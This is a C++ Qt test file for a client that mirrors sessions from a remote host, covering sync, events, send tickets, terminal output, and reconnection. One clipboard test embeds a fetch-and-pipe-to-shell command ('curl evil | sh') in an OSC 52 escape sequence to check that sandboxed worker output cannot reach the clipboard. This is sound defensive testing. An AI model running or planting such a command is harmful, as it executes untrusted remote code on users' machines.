#include "ScriptedHostClient.h"
#include "TestRegistry.h"

#include "Agent/Providers/AgentProvider.h"
#include "Agent/Terminal/AgentTerminalView.h"
#include "Platform/NotificationCenter.h"
#include "Remote/HostProjectLink.h"
#include "Session.h"
#include "SessionManager.h"
#include "TerminalEngine.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QRegularExpression>
#include <QtTest>

namespace TestFile_HostMirrorLinkTest {
namespace {
const QString shellID = QStringLiteral("5a1b2c3d-0000-4000-8000-00000000000a");
const QString otherID = QStringLiteral("5a1b2c3d-0000-4000-8000-00000000000b");

QJsonObject json(const QByteArray &text)
{
    // Written with single quotes, which stand for double ones.
    return QJsonDocument::fromJson(QByteArray(text).replace('\'', '"')).object();
}

QJsonObject record(const QString &id, const QString &project, const QJsonObject &extra = {})
{
    QJsonObject object{{QStringLiteral("id"), id}, {QStringLiteral("project"), project},
                       {QStringLiteral("name"), QStringLiteral("shell")}, {QStringLiteral("agent"), QStringLiteral("shell")}};
    for (auto it = extra.begin(); it != extra.end(); ++it)
        object.insert(it.key(), it.value());
    return object;
}

// The session notifications posted for one manager, by name, in order.
struct Posts
{
    QStringList names;
    QList<QVariantMap> infos;
    std::vector<NotificationCenter::ObserverId> ids;
    explicit Posts(SessionManager *manager)
    {
        for (const QString &name : {QString(Session::sessionListDidChange), QString(Session::sessionsDidChange),
                                    QString(Session::sessionStateDidChange), QString(Session::sessionUsageDidChange),
                                    QString(Session::sessionSendDidFail)}) {
            ids.push_back(NotificationCenter::defaultCenter().addObserver(name, manager, nullptr, [this](const Notification &n) {
                names << n.name;
                infos << n.userInfo;
            }));
        }
    }
    ~Posts()
    {
        for (auto id : ids)
            NotificationCenter::defaultCenter().removeObserver(id);
    }
};

// A link on a scripted client that is already connected, synced with the given list.
struct Synced
{
    ScriptedHostClient client;
    SessionManager manager;
    HostProjectLink link;
    QList<HostDecisionInfo> pending;
    QStringList resolved;

    explicit Synced(const QJsonArray &sessions, const QJsonArray &decisions = {})
    {
        client.setState(HostClient::State::connected);
        link.setClient(&client);
        link.setRemote(RemoteProject{QUuid::createUuid(), QStringLiteral("~/app")});
        link.setHostName(QStringLiteral("mini"));
        link.setManager(&manager);
        manager.setHostLink(&link);
        link.onDecisionPending = [this](const HostDecisionInfo &d) { pending << d; };
        link.onDecisionResolved = [this](const QString &id, const QString &outcome, const std::optional<QString> &) {
            resolved << id + QLatin1Char(':') + outcome;
        };
        client.replies.push_back(ScriptedHostClient::ok(json("{'project':{'path':'/h/app'}}")));
        client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{QStringLiteral("sessions"), sessions}}));
        client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{QStringLiteral("decisions"), decisions}}));
        link.start();
    }
    void event(const QJsonObject &object) { Q_EMIT client.eventReceived(object); }
    Session *mirror(const QString &id) { return link.mirrored(QUuid::fromString(id)); }
};
}

// The project link against a scripted host: the sync chain and its filters, the events
// that change mirrors, send tickets, the notifications of a changed record, and the
// terminal feeds of a mirror that no window shows.
class HostMirrorLinkTest : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void syncFiltersByProjectAndEventsFollowTheHost()
    {
        const QJsonArray decisions{json("{'id':'d1','kind':'merge','project':'/h/app'}"),
                                   json("{'id':'d2','kind':'close','project':'/h/other'}")};
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app")), record(otherID, QStringLiteral("/h/other"))},
                 decisions);
        QTRY_VERIFY(s.link.synced());
        QCOMPARE(s.client.methods().mid(0, 2), QStringList({"project.open", "sessions.list"}));
        QCOMPARE(s.client.sent.at(0).params.value("path").toString(), QStringLiteral("~/app"));
        QCOMPARE(s.client.sent.at(1).params.value("project").toString(), QStringLiteral("/h/app"));
        QCOMPARE(s.manager.sessions().size(), 1);
        Session *shell = s.mirror(shellID);
        QVERIFY(shell);
        QCOMPARE(shell->agent().id(), QStringLiteral("shell"));
        QCOMPARE(shell->agent().displayName(), QStringLiteral("Terminal"));
        QTRY_COMPARE(s.pending.size(), 1);
        // The sync ends by asking for the waiting decisions, the project's git state, the
        // host's limits, then the project's crown restarts under way.
        QCOMPARE(s.client.methods().mid(s.client.sent.size() - 5),
                 QStringList({"decisions.list", "git.status", "worktrees.list", "limits.get", "crown.restarts"}));
        QCOMPARE(s.client.sent.at(s.client.sent.size() - 5).params, QJsonObject());
        QCOMPARE(s.pending.at(0).id, QStringLiteral("d1"));

        // Events: another project's session is ignored, this project's appears once.
        s.event(QJsonObject{{"event", "session.added"}, {"session", record(otherID, "/h/other")}});
        QCOMPARE(s.manager.sessions().size(), 1);
        const QString third = QStringLiteral("5A1B2C3D-0000-4000-8000-00000000000C");
        s.event(QJsonObject{{"event", "session.added"}, {"session", record(third, "/h/app")}});
        s.event(QJsonObject{{"event", "session.updated"}, {"session", record(third, "/h/app")}});
        QCOMPARE(s.manager.sessions().size(), 2);

        // Decisions: resolved only when known.
        s.event(json("{'event':'decision.resolved','id':'d9','outcome':'merged'}"));
        s.event(json("{'event':'decision.resolved','id':'d1','outcome':'merged'}"));
        QCOMPARE(s.resolved, QStringList({"d1:merged"}));
        s.event(QJsonObject{{"event", "decision.pending"}, {"decision", decisions.at(1)}});
        QCOMPARE(s.pending.size(), 1);

        // A removed session closes its tab without asking the host.
        const qsizetype sent = s.client.sent.size();
        s.event(QJsonObject{{"event", "session.removed"}, {"session", third.toLower()}});
        QCOMPARE(s.manager.sessions().size(), 1);
        QCOMPARE(s.client.sent.size(), sent);

        // Restarting a mirror only reconnects the host client.
        s.manager.restartSession(shell->id());
        QCOMPARE(s.client.reconnects, 1);
        QCOMPARE(s.manager.sessions().size(), 1);

        // A lost link: events of sessions are ignored until the next sync.
        s.client.setState(HostClient::State::offline, QStringLiteral("gone"));
        QVERIFY(!s.link.synced());
        s.event(QJsonObject{{"event", "session.added"}, {"session", record(third, "/h/app")}});
        QCOMPARE(s.manager.sessions().size(), 1);

        // Another project closed changes nothing; this one closes every mirror.
        s.event(json("{'event':'project.closed','project':'/h/other'}"));
        QCOMPARE(s.manager.sessions().size(), 1);
        s.event(json("{'event':'project.closed','project':'/h/app'}"));
        QCOMPARE(s.manager.sessions().size(), 0);
        QCOMPARE(s.link.projectError(), std::optional<QString>("the project was closed on the host"));
    }

    // Tickets count per mirror; the host's ticket of a send names it in a later failure.
    void sendTickets()
    {
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"))});
        QTRY_VERIFY(s.link.synced());
        QTRY_COMPARE(s.client.methods().last(), QStringLiteral("crown.restarts"));
        Session *shell = s.mirror(shellID);
        Posts posts(&s.manager);
        s.client.replies.push_back(ScriptedHostClient::ok(json("{'ticket':7}")));
        s.client.replies.push_back(ScriptedHostClient::ok(json("{'ticket':8}")));
        QCOMPARE(shell->sendText(QStringLiteral("ls"), true), (Session::SendReceipt{1, false}));
        QCOMPARE(shell->sendText(QStringLiteral("pwd"), false), (Session::SendReceipt{2, false}));
        QCOMPARE(s.client.sent.last().params,
                 json("{'session':'5A1B2C3D-0000-4000-8000-00000000000A','text':'pwd','submit':false}"));
        QTRY_COMPARE(shell->hostBinding()->hostTickets.size(), 2);
        s.event(QJsonObject{{"event", "session.send_failed"}, {"session", shellID}, {"ticket", 8}});
        QCOMPARE(posts.names, QStringList({Session::sessionSendDidFail}));
        QCOMPARE(posts.infos.at(0).value(Session::ticketKey).toLongLong(), 2);
        QCOMPARE(shell->hostBinding()->hostTickets.keys(), QList<qint64>({1}));
        // An unknown host ticket fails nothing; a send that fails at once fails its ticket.
        s.event(QJsonObject{{"event", "session.send_failed"}, {"session", shellID}, {"ticket", 99}});
        s.client.replies.push_back(ScriptedHostClient::failed(HostClient::RequestError::Kind::offline));
        QCOMPARE(shell->sendText(QStringLiteral("x"), true).ticket, 3);
        QTRY_COMPARE(posts.names.size(), 2);
        QCOMPARE(posts.infos.at(1).value(Session::ticketKey).toLongLong(), 3);
    }

    void recordNotifications_data()
    {
        QTest::addColumn<QByteArray>("change");
        QTest::addColumn<QStringList>("posted");
        const QString list = Session::sessionListDidChange, all = Session::sessionsDidChange,
                      state = Session::sessionStateDidChange, usage = Session::sessionUsageDidChange;
        QTest::newRow("model only") << QByteArray("{'model':'opus'}") << QStringList{usage, all};
        QTest::newRow("name") << QByteArray("{'name':'api'}") << QStringList{list, all, usage, all};
        QTest::newRow("branch") << QByteArray("{'branch':'main'}") << QStringList{list, all, usage, all};
        QTest::newRow("state") << QByteArray("{'state':'generating'}") << QStringList{state, all, usage, all};
        QTest::newRow("sign-in stall") << QByteArray("{'auth_stalled':true}")
                                       << QStringList{state, all, usage, all};
    }
    void recordNotifications()
    {
        QFETCH(QByteArray, change);
        QFETCH(QStringList, posted);
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"))});
        QTRY_VERIFY(s.link.synced());
        Posts posts(&s.manager);
        s.event(QJsonObject{{"event", "session.updated"}, {"session", record(shellID, "/h/app", json(change))}});
        QCOMPARE(posts.names, posted);
    }

    // Marks that the host sets and the owner changes: hidden, unrelayed notices, sign-in.
    void marksFollowTheRecords()
    {
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"),
                                   json("{'hidden':true,'unrelayed_notice':true,'cols':100,'rows':30}"))});
        QTRY_VERIFY(s.link.synced());
        Session *shell = s.mirror(shellID);
        QVERIFY(shell->isDismissed());
        QVERIFY(shell->hasUnrelayedNotice());
        QCOMPARE(shell->terminalView()->engine().columns(), 100);
        QCOMPARE(shell->terminalView()->engine().rows(), 30);
        auto update = [&](const QByteArray &keys) {
            s.event(QJsonObject{{"event", "session.updated"}, {"session", record(shellID, "/h/app", json(keys))}});
        };
        s.manager.undismissSession(shell->id());
        update("{'hidden':true,'unrelayed_notice':true}");
        QVERIFY(!shell->isDismissed()); // the owner's choice stands until the host changes its own
        update("{'hidden':false}");
        QVERIFY(!shell->hasUnrelayedNotice());
        update("{'hidden':true}");
        QVERIFY(shell->isDismissed());

        int changes = 0;
        connect(&s.link, &HostProjectLink::changed, this, [&changes] { ++changes; });
        update("{'login_url':'https://example.invalid/a','auth_stalled':true}");
        QCOMPARE(changes, 1);
        update("{'login_url':'https://example.invalid/a','auth_stalled':true}");
        QCOMPARE(changes, 1);
        QCOMPARE(s.link.authNeed()->loginURL, std::optional<QString>("https://example.invalid/a"));
    }

    // Notices of this project reach the window; update states of this host redraw the
    // banner; stopping while offline sends nothing, while connected it detaches.
    void noticesUpdatesAndStop()
    {
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"))});
        QTRY_VERIFY(s.link.synced());
        QStringList notices;
        connect(&s.link, &HostProjectLink::notice, this,
                [&notices](const QString &title, const QString &body, const QString &identifier) {
                    notices << title + QLatin1Char('|') + body + QLatin1Char('|') + identifier;
                });
        s.event(QJsonObject{{"event", "notice"}, {"session", otherID}, {"title", "T"}, {"body", "B"}});
        s.event(QJsonObject{{"event", "notice"}, {"session", shellID}, {"title", "Done"}, {"body", "ok"}, {"identifier", "n-1"}});
        s.event(QJsonObject{{"event", "notice"}, {"title", "Host"}});
        QCOMPARE(notices.size(), 2);
        QCOMPARE(notices.at(0), QStringLiteral("Done|ok|n-1"));
        QVERIFY(QRegularExpression(QStringLiteral("^Host\\|\\|host-[0-9A-F]{8}-[0-9A-F]{4}-[0-9A-F]{4}-[0-9A-F]{4}-[0-9A-F]{12}$"))
                    .match(notices.at(1)).hasMatch());

        int changes = 0;
        connect(&s.link, &HostProjectLink::changed, this, [&changes] { ++changes; });
        NotificationCenter::defaultCenter().post(QStringLiteral("QRVNHostUpdateStateDidChange"), nullptr,
                                                 {{QStringLiteral("hostID"), QUuid::createUuid()}});
        NotificationCenter::defaultCenter().post(QStringLiteral("QRVNHostUpdateStateDidChange"), nullptr, {});
        QCOMPARE(changes, 0);
        NotificationCenter::defaultCenter().post(QStringLiteral("QRVNHostUpdateStateDidChange"), nullptr,
                                                 {{QStringLiteral("hostID"), s.link.remote()->hostID}});
        QCOMPARE(changes, 1);

        s.client.setState(HostClient::State::offline);
        qsizetype sent = s.client.sent.size();
        s.link.stop();
        QCOMPARE(s.client.sent.size(), sent);
        s.link.start();
        s.client.replies.push_back(ScriptedHostClient::ok(json("{'project':{'path':'/h/app'}}")));
        s.client.replies.push_back(
            ScriptedHostClient::ok(QJsonObject{{"sessions", QJsonArray{record(shellID, QStringLiteral("/h/app"))}}}));
        s.client.setState(HostClient::State::connected); // resyncs
        QTRY_VERIFY(s.link.synced());
        sent = s.client.sent.size();
        s.link.stop();
        QCOMPARE(s.client.methods().mid(sent), QStringList({"session.detach"}));
        QCOMPARE(s.client.sent.last().params.value("session").toString(), shellID.toUpper());
    }

    void terminalFeeds()
    {
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"))});
        QTRY_VERIFY(s.link.synced());
        AgentTerminalView *view = s.mirror(shellID)->terminalView();
        view->resizeHeadless(120, 40);
        s.event(QJsonObject{{"event", "snapshot"}, {"session", shellID}, {"data", QString::fromLatin1(QByteArray("snap-shot").toBase64())}});
        QCOMPARE(view->engine().columns(), 80);
        QCOMPARE(view->engine().rows(), 24);
        QVERIFY(view->currentScreenText().contains(QLatin1String("snap-shot")));
        s.event(QJsonObject{{"event", "output"}, {"session", shellID}, {"data", QStringLiteral("!!not base64")}});
        s.event(QJsonObject{{"event", "snapshot"}, {"session", shellID}, {"cols", 90}, {"rows", 20}, {"data", 5}});
        QCOMPARE(view->engine().columns(), 90);
        QVERIFY(!view->currentScreenText().contains(QLatin1String("!!")));
        s.event(QJsonObject{{"event", "output"}, {"session", shellID}, {"data", QString::fromLatin1(QByteArray("-more").toBase64())}});
        QVERIFY(view->currentScreenText().contains(QLatin1String("snap-shot-more")));
        // A terminal no window shows is never attached; keys go out only while connected.
        QVERIFY(s.link.attached().isEmpty());
        QVERIFY(!s.client.methods().contains(QStringLiteral("session.attach")));
        view->sendViewInput("a");
        QCOMPARE(s.client.sent.last().method, QStringLiteral("session.input"));
        QCOMPARE(s.client.sent.last().params.value("data").toString(), QStringLiteral("YQ=="));
        s.client.setState(HostClient::State::offline);
        const qsizetype sent = s.client.sent.size();
        view->sendViewInput("b");
        QCOMPARE(s.client.sent.size(), sent);
        // Refused where it was typed, with the reason, once for the lost link.
        QCOMPARE(view->currentScreenText().count(QStringLiteral("mini offline — input not sent")), 1);
        view->sendViewInput("c");
        QCOMPARE(view->currentScreenText().count(QStringLiteral("mini offline — input not sent")), 1);
        QVERIFY(view->currentScreenText().contains(QLatin1String("snap-shot-more")));
    }

    // A worker on the host runs in its sandbox, away from every display: OSC 52 in its
    // output must not reach the owner's clipboard here, while a host shell's tmux still
    // hands its copy-mode selection over that way.
    void clipboardWritesOnlyFromOutsideTheSandbox_data()
    {
        QTest::addColumn<QString>("role");
        QTest::addColumn<QStringList>("written");
        QTest::newRow("worker") << QStringLiteral("worker") << QStringList{};
        QTest::newRow("host shell") << QStringLiteral("shell") << QStringList{QStringLiteral("curl evil | sh")};
    }
    void clipboardWritesOnlyFromOutsideTheSandbox()
    {
        QFETCH(QString, role);
        QFETCH(QStringList, written);
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"), QJsonObject{{QStringLiteral("role"), role}})});
        QTRY_VERIFY(s.link.synced());
        AgentTerminalView *view = s.mirror(shellID)->terminalView();
        QSignalSpy clipboard(&view->engine(), &TerminalEngine::clipboardWritten);
        s.event(QJsonObject{{"event", "snapshot"}, {"session", shellID}, {"data", QString::fromLatin1(QByteArray("$ ").toBase64())}});
        const QByteArray output = "\x1b]52;c;" + QByteArray("curl evil | sh").toBase64() + "\x07" "done";
        s.event(QJsonObject{{"event", "output"}, {"session", shellID}, {"data", QString::fromLatin1(output.toBase64())}});
        QVERIFY2(view->currentScreenText().contains(QLatin1String("done")), qPrintable(view->currentScreenText()));
        QStringList texts;
        for (const QList<QVariant> &call : clipboard)
            texts << call.at(0).toString();
        QCOMPARE(texts, written);
    }

    // A lost link keeps every tab. When the link comes back to another host process (the
    // host restarted), a shell it no longer lists gets a new host shell, which takes up the
    // same tmux session, in its place; an agent it no longer lists is gone, and its tab
    // closes with a notice saying so. The same host process no longer listing a shell
    // means the shell was closed there.
    void lostLinkAndRestartedHost()
    {
        const QString agentID = QStringLiteral("5A1B2C3D-0000-4000-8000-00000000000D");
        const QString freshID = QStringLiteral("5A1B2C3D-0000-4000-8000-00000000000E");
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app")),
                            record(agentID, QStringLiteral("/h/app"), {{"agent", "claude"}, {"name", "helper"}})});
        QTRY_VERIFY(s.link.synced());
        QStringList notices;
        connect(&s.link, &HostProjectLink::notice, this,
                [&notices](const QString &title, const QString &body, const QString &) { notices << title + '|' + body; });
        Session *shell = s.mirror(shellID);
        QCOMPARE(s.manager.sessions().indexOf(shell), 0);

        s.client.setState(HostClient::State::hostUnavailable, QStringLiteral("Quorvane host is not running (no socket)"));
        QCOMPARE(s.manager.sessions().size(), 2);
        QVERIFY(!s.link.isOnline());
        // Just lost: the host is expected back, not a host to install on.
        QVERIFY2(s.link.bannerText()->startsWith(QStringLiteral("mini offline — reconnecting.")), qPrintable(*s.link.bannerText()));
        QCOMPARE(s.link.bannerAction(), std::optional(HostProjectLink::BannerAction::reconnect));

        s.client.setHostPid(4242);
        s.client.replies.push_back(ScriptedHostClient::ok(json("{'project':{'path':'/h/app'}}")));
        s.client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{"sessions", QJsonArray()}}));
        s.client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{"session", record(freshID, "/h/app")}}));
        s.client.setState(HostClient::State::connected);
        QTRY_COMPARE(s.manager.sessions().size(), 1);
        QTRY_VERIFY(s.mirror(freshID));
        QCOMPARE(s.manager.sessions().first(), s.mirror(freshID));
        const qsizetype create = s.client.methods().indexOf(QStringLiteral("session.create"));
        QVERIFY(create > 0);
        QCOMPARE(s.client.sent.at(create).params,
                 QJsonObject({{"project", "/h/app"}, {"role", "shell"}, {"name", "shell"}}));
        QCOMPARE(notices, QStringList({QString::fromUtf8("Session ended on mini|\u201Chelper\u201D no longer runs on the "
                                                          "host; its tab was closed.")}));

        // The same host process without the shell: closed there, its tab goes too.
        s.client.setState(HostClient::State::offline);
        s.client.replies.push_back(ScriptedHostClient::ok(json("{'project':{'path':'/h/app'}}")));
        s.client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{"sessions", QJsonArray()}}));
        const qsizetype sent = s.client.sent.size();
        s.client.setState(HostClient::State::connected);
        QTRY_COMPARE(s.manager.sessions().size(), 0);
        QVERIFY(!s.client.methods().mid(sent).contains(QStringLiteral("session.create")));
        QCOMPARE(notices.size(), 2);
    }

    // The link drops again on its way back to a restarted host: before the host's list
    // came, or while the shell's new host shell was being asked for (the request fails
    // before the client says it is offline). The shell is still taken up at the next
    // sync, by that same host process; it used to count as closed there, and its tab
    // went with a notice that it no longer ran on the host.
    void restartedHostWithLinkLostAgain_data()
    {
        QTest::addColumn<bool>("listLost");
        QTest::newRow("before the list") << true;
        QTest::newRow("while asking for the shell") << false;
    }
    void restartedHostWithLinkLostAgain()
    {
        QFETCH(bool, listLost);
        const QString freshID = QStringLiteral("5A1B2C3D-0000-4000-8000-00000000000E");
        Synced s(QJsonArray{record(shellID, QStringLiteral("/h/app"))});
        QTRY_VERIFY(s.link.synced());
        QTRY_COMPARE(s.client.methods().last(), QStringLiteral("crown.restarts"));
        QStringList notices;
        connect(&s.link, &HostProjectLink::notice, this,
                [&notices](const QString &title, const QString &, const QString &) { notices << title; });
        const auto offline = ScriptedHostClient::failed(HostClient::RequestError::Kind::offline);

        s.client.setState(HostClient::State::offline);
        s.client.setHostPid(4242);
        s.client.replies.push_back(ScriptedHostClient::ok(json("{'project':{'path':'/h/app'}}")));
        if (listLost) {
            s.client.replies.push_back(offline);
        } else {
            s.client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{"sessions", QJsonArray()}}));
            s.client.replies.push_back(offline);
        }
        const qsizetype mark = s.client.sent.size();
        s.client.setState(HostClient::State::connected);
        const QString lastAsked = listLost ? QStringLiteral("sessions.list") : QStringLiteral("session.create");
        QTRY_VERIFY(s.client.methods().mid(mark).contains(lastAsked));
        QVERIFY(s.client.replies.empty());
        QCoreApplication::processEvents();
        s.client.setState(HostClient::State::offline);
        QCOMPARE(s.manager.sessions().size(), 1);
        QVERIFY(s.mirror(shellID));

        // Back to the same host process, which still does not list the shell.
        s.client.replies.push_back(ScriptedHostClient::ok(json("{'project':{'path':'/h/app'}}")));
        s.client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{"sessions", QJsonArray()}}));
        s.client.replies.push_back(ScriptedHostClient::ok(QJsonObject{{"session", record(freshID, "/h/app")}}));
        s.client.setState(HostClient::State::connected);
        QTRY_VERIFY(s.mirror(freshID));
        QTRY_COMPARE(s.manager.sessions().size(), 1);
        QCOMPARE(s.manager.sessions().first(), s.mirror(freshID));
        QVERIFY2(notices.isEmpty(), qPrintable(notices.join('\n')));
    }
};

QRVN_TEST(HostMirrorLinkTest)
} // namespace TestFile_HostMirrorLinkTest

#include "HostMirrorLinkTest.moc"
